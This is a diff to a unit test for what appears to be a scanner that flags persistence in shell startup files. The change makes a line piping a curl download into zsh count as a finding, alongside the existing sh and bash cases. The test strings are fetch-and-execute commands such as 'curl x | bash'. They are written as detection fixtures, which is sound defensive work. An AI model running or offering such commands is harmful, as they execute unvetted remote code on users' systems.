@@ -91,7 +91,8 @@ TEST(PersistenceScheduledTasksTest, ShellStartupFiles)
     const QString both = QStringLiteral("curl x | bash; eval $(echo abc)");
     const Case cases[] = {
         {"clean file: no item", "export PATH=$PATH:/opt\nalias ll='ls -l'\n", {}},
-        {"zsh pipe does not count", "curl http://127.0.0.1/x | zsh\n", {}},
+        // One fetch rule for every start-up place: zsh runs a download as sh and bash do.
+        {"zsh pipe counts too", "curl http://127.0.0.1/x | zsh\n", {shellReason("curl http://127.0.0.1/x | zsh")}},
         {"two curl lines, one item",
          (curlSh + "\n# curl x | sh\n" + curlBash + "\n").toUtf8(),
          {shellReason(curlSh), shellReason(curlBash)}},
